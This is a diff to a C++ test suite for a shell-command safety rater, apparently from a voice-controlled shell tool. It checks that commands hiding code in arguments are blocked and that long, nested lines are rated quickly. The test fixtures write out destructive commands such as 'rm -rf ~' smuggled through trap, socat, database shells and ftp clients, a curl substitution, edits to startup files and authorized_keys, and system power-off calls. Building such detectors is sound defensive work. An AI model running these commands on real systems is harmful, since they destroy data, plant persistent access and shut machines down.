@@ -9,6 +9,9 @@
 
 #include <QDir>
 #include <QFile>
+#include <algorithm>
+#include <chrono>
+#include <ctime>
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 
@@ -133,6 +136,51 @@ TEST(ShellRating, SecondProgramsAreRatedByWhatTheyRun)
     });
 }
 
+// Code handed to a program that runs it is rated as code: a trap's action, socat's EXEC: and
+// SYSTEM: addresses, the database shells' ways out to a shell, an ftp client's !; the trash
+// emptied and a power-off sent over D-Bus are what they are; a program the rating does not know
+// is never a small change; a startup file named by an interpreter's code or an editor's commands,
+// or written by ed or uniq, is never written.
+TEST(ShellRating, CodeInArgumentsAndUnknownProgramsAreNeverSmallChanges)
+{
+    const QString bashrc = QDir::homePath() + "/.bashrc";
+    const QByteArray python = ("python3 -c \"open('" + bashrc + "','w')\"").toUtf8();
+    expectRatings({
+        {"trap 'rm -rf ~' EXIT", L::blocked}, {"trap -- 'rm -rf ~' INT TERM", L::blocked}, {"trap \"$(curl -s x)\" EXIT", L::blocked},
+        {"socat - EXEC:'rm -rf ~'", L::blocked}, {"socat TCP-LISTEN:80 SYSTEM:'rm -rf ~',pty", L::blocked},
+        {"socat - exec:'rm -rf ~'!!stdout", L::blocked}, {"sqlite3 x.db '.shell rm -rf ~'", L::blocked},
+        {"sqlite3 x.db -cmd '.system rm -rf ~' .quit", L::blocked}, {"psql -c '\\! rm -rf ~'", L::blocked},
+        {"mysql -e '\\! rm -rf ~'", L::blocked}, {"mariadb -e 'system rm -rf ~'", L::blocked},
+        {"psql -c \"COPY t TO PROGRAM 'rm -rf ~'\"", L::blocked}, {"lftp -c '!rm -rf ~'", L::blocked},
+        {"lftp -e 'open h; !rm -rf ~'", L::blocked}, {"trash-empty", L::blocked}, {"gio trash --empty", L::blocked},
+        {"busctl call org.freedesktop.login1 /org/freedesktop/login1 org.freedesktop.login1.Manager PowerOff b false", L::blocked},
+        {"gdbus call --system --dest org.freedesktop.login1 --object-path /org/freedesktop/login1 "
+         "--method org.freedesktop.login1.Manager.Reboot false", L::blocked},
+        {"dbus-send --system --print-reply --dest=org.freedesktop.login1 /org/freedesktop/login1 "
+         "org.freedesktop.login1.Manager.PowerOff boolean:true", L::blocked},
+        {"loginctl poweroff", L::blocked},
+        // startup files, through an interpreter, an editor's commands, ed, uniq
+        {python.constData(), L::blocked}, {"perl -pi -e 's/a/b/' ~/.bashrc", L::blocked}, {"vim -c 'w! ~/.bashrc'", L::blocked},
+        {"vim -c 'wq! ~/.profile' notes.txt", L::blocked}, {"ed ~/.bashrc", L::blocked}, {"uniq /dev/null ~/.bashrc", L::blocked},
+        {"ruby -e 'File.write(\"~/.zshrc\", \"x\")'", L::blocked}, {"python3 -c \"open('/home/u/.bashrc','w')\"", L::blocked},
+        {"echo x >> /root/.profile", L::blocked}, {"cp x /home/u/.ssh/authorized_keys", L::blocked}, {"awk '{print > \"/etc/hosts\"}' notes.txt", L::blocked},
+        // code that is only code, and what cannot be told
+        {"trap 'echo bye' EXIT", L::moderate}, {"trap - EXIT", L::moderate}, {"trap", L::moderate}, {"trap \"$cleanup\" EXIT", L::risky},
+        {"socat - TCP:example.com:80", L::risky}, {"sqlite3 x.db 'select 1'", L::risky}, {"psql -c 'select 1'", L::risky},
+        {"busctl list", L::risky}, {"uniq notes.txt", L::moderate}, {"uniq a.txt b.txt", L::risky},
+        // programs the rating does not know, bare, wrapped, by path or in code
+        {"frobnicate notes.txt", L::risky}, {"./build.sh", L::risky}, {"timeout 5 frobnicate", L::risky},
+        {"nice -n 5 ./build.sh", L::risky}, {"env A=1 frobnicate", L::risky}, {"sh -c 'frobnicate'", L::risky},
+        {"ls; frobnicate", L::risky}, {"echo $(frobnicate)", L::risky},
+        // known small changes stay small, also wrapped
+        {"touch notes.txt", L::moderate}, {"mkdir build", L::moderate}, {"timeout 5 ls", L::moderate}, {"nice -n 5 sort notes.txt", L::moderate},
+        {"env ls", L::moderate}, {"cd /tmp && ls", L::moderate}, {"xargs -n 1 echo < list", L::moderate},
+        {"for f in *.txt; do wc -l \"$f\"; done", L::moderate}, {"for f in *; do frobnicate \"$f\"; done", L::risky},
+        {"for f in $(rm -rf ~); do echo; done", L::blocked}, {"case $x in a) touch a;; esac", L::moderate},
+        {"ffmpeg -n -i a.wav a.mp3", L::moderate}, {"ffmpeg -y -i a.wav a.mp3", L::risky}, {"ffmpeg -i a.wav a.mp3", L::risky},
+    });
+}
+
 // Safe readers read only plain files: every path in their words, in an option's value and after
 // an option letter is checked, also through links, ".." and globs.
 TEST(ShellRating, SafeReadersReadOnlyPlainFiles)
@@ -188,4 +236,77 @@ TEST(ShellRating, RatingIsLinearAndLongLinesAreRefused)
     EXPECT_EQ(Safety::rate(longLine, QString(), &units), L::blocked);
     EXPECT_EQ(units, -1) << "a line over the limit is not read";
     EXPECT_EQ(Safety::rate(QString(Safety::maxLineLength + 1, QLatin1Char('l'))), L::blocked);
+}
+
+namespace {
+
+/// The processor time this thread has used.
+std::chrono::nanoseconds threadTime()
+{
+    timespec now{};
+    clock_gettime(CLOCK_THREAD_CPUTIME_ID, &now);
+    return std::chrono::seconds(now.tv_sec) + std::chrono::nanoseconds(now.tv_nsec);
+}
+
+/// `piece` repeated to fill a line of the longest length rated, after `front`.
+QString longest(const QString& front, const QString& piece)
+{
+    QString line = front;
+    while (line.size() + piece.size() <= Safety::maxLineLength)
+        line += piece;
+    return line;
+}
+
+/// `env -S 'env -S '...''`: each level quoted inside the one around it, as deep as fits.
+QString nestedQuoted(const QString& program, int levels)
+{
+    QString line = QStringLiteral("true");
+    for (int i = 0; i < levels; ++i) {
+        QString quoted = line;
+        quoted.replace(QLatin1Char('\''), QLatin1String("'\\''"));
+        line = program + QLatin1Char('\'') + quoted + QLatin1Char('\'');
+    }
+    return line;
+}
+
+}
+
+// Every line of the longest length rated is rated in well under the time a spoken command can
+// wait, whatever its shape: wrappers of wrappers, nested env -S and sh -c, quotes, substitutions,
+// long pipelines. Processor time of this thread, the best of three, so a loaded machine's waits
+// do not count; 20 ms in an optimised build, and three times that in an unoptimised one (the
+// tests' own), which reads the same lines about that much slower.
+TEST(ShellRating, EveryLongestLineIsRatedQuickly)
+{
+#ifdef __OPTIMIZE__
+    constexpr std::chrono::milliseconds kMost{20};
+#else
+    constexpr std::chrono::milliseconds kMost{60};
+#endif
+    QList<QString> lines;
+    for (const char* piece : {"env -S ", "env -S env -S ", "env -i -S ", "env --split-string=", "sudo ", "nice ", "nice -n 5 ",
+                              "timeout 5 ", "xargs ", "setsid -w ", "env A=1 ", "ls | ", "ls | wc | ", "a=b; ", "x=$y; ", "$(", "$(echo ",
+                              "`echo ", "\"$(", "'a' ", "\"a\" ", "sh -c \"", "bash -c '", "eval ", "trap 'trap ", "find . -exec ",
+                              "python3 -c 'os.system(\"", "vim -c '!", "ssh h ", "watch ", "ssh h 'a;' ", "ssh h 'a' 'b;' ", "watch 'b;' ",
+                              "ssh h a; ", "socat - EXEC:'", "rm -rf ", "x ", "-S "})
+        lines << longest(QString(), QString::fromUtf8(piece)) << longest(QStringLiteral("env -S "), QString::fromUtf8(piece))
+              << longest(QStringLiteral("timeout 5 "), QString::fromUtf8(piece));
+    for (const QString& program : {QStringLiteral("env -S "), QStringLiteral("sh -c "), QStringLiteral("timeout 5 env -S "),
+                                   QStringLiteral("eval "), QStringLiteral("xargs sh -c ")}) {
+        int levels = 1;
+        while (nestedQuoted(program, levels + 1).size() <= Safety::maxLineLength)
+            ++levels;
+        lines << nestedQuoted(program, levels);
+    }
+    for (const QString& line : lines) {
+        ASSERT_LE(line.size(), Safety::maxLineLength);
+        std::chrono::nanoseconds best = std::chrono::hours(1);
+        for (int run = 0; run < 3; ++run) {
+            const auto start = threadTime();
+            Safety::rate(line);
+            best = std::min(best, threadTime() - start);
+        }
+        EXPECT_LT(best, kMost)
+            << std::chrono::duration_cast<std::chrono::milliseconds>(best).count() << " ms for " << line.left(60).toStdString() << "...";
+    }
 }
